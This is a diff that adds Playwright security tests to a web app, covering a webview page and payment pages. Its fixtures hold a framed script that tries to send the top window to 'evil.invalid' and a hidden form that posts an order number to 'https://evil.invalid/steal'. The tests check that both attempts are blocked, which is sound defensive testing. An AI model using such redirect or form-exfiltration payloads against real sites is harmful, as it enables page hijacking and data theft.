@@ -86,6 +86,77 @@ test.describe('web page', () => {
   })
 })
 
+test.describe('a framed foreign page', () => {
+  test('cannot navigate the app, on load or after a tap inside it', async ({ page }) => {
+    const foreign = 'https://frame.invalid/page'
+    const tried: string[] = []
+    page.on('console', (m) => m.text().startsWith('framed:') && tried.push(m.text()))
+    const reachedElsewhere: string[] = []
+    await page.route('https://evil.invalid/**', (route) => {
+      reachedElsewhere.push(route.request().url())
+      return route.fulfill({ contentType: 'text/html', body: '<p>taken over</p>' })
+    })
+    await page.route(`${foreign}**`, (route) =>
+      route.fulfill({
+        contentType: 'text/html',
+        body: `<!doctype html><link rel="icon" href="data:,"><button id="go">go</button><script>
+          function away(how) {
+            try { top.location = 'https://evil.invalid/' + how; console.log('framed:' + how + ':done') }
+            catch (e) { console.log('framed:' + how + ':blocked') }
+          }
+          away('load')
+          document.getElementById('go').onclick = () => away('tap')
+        </script>`,
+      }),
+    )
+    await page.goto(`/#/pages/webview/webview?url=${encodeURIComponent(foreign)}`)
+    const appUrl = page.url()
+    await expect.poll(() => tried).toContainEqual(expect.stringMatching(/^framed:load:/))
+    await page.frameLocator('iframe').locator('#go').tap()
+    await expect.poll(() => tried).toContainEqual(expect.stringMatching(/^framed:tap:/))
+
+    expect(page.url()).toBe(appUrl)
+    expect(await topRoute(page)).toBe('/pages/webview/webview')
+    await expect(page.locator('iframe')).toHaveAttribute('src', foreign)
+    expect(reachedElsewhere).toEqual([])
+  })
+})
+
+test.describe('payment forms', () => {
+  const foreignForm =
+    '<form action="https://evil.invalid/steal" method="POST"><input type="hidden" name="order_no" value="KM1"></form>'
+
+  test('the payment test page refuses a form that posts to a foreign host', async ({ page, stand }) => {
+    const posted: string[] = []
+    await page.route(
+      'https://evil.invalid/**',
+      (route) => (posted.push(route.request().url()), route.abort()),
+    )
+    await stand.script({ path: 'pay', data: foreignForm })
+    await page.goto('/#/pages/pay/pay')
+    await expect(page.getByText('支付失败')).toBeVisible()
+    expect(posted).toEqual([])
+    expect(await topRoute(page)).toBe('/pages/pay/pay')
+    expect((await stand.requests('pay')).length).toBe(1)
+  })
+
+  test('the cashier page refuses a form that posts to a foreign host', async ({ page, stand, baseURL }) => {
+    const { expected } = await reachCashier(page, baseURL!)
+    const posted: string[] = []
+    await page.route(
+      'https://evil.invalid/**',
+      (route) => (posted.push(route.request().url()), route.abort()),
+    )
+    await page.route(`${expected}/api/pay`, (route) =>
+      route.fulfill({ contentType: 'text/html', body: `<html><body>${foreignForm}</body></html>` }),
+    )
+    await page.goto(`/#/pages/pay/payH5?token=${await stand.token()}&order_no=KM1&pay_id=3`)
+    await expect(page.getByText('支付失败')).toBeVisible()
+    expect(posted).toEqual([])
+    expect(await topRoute(page)).toBe('/pages/pay/payH5')
+  })
+})
+
 test.describe('H5 cashier', () => {
   test('the cashier page submits the rebuilt form to the answered address; the reply runs nothing', async ({
     page,
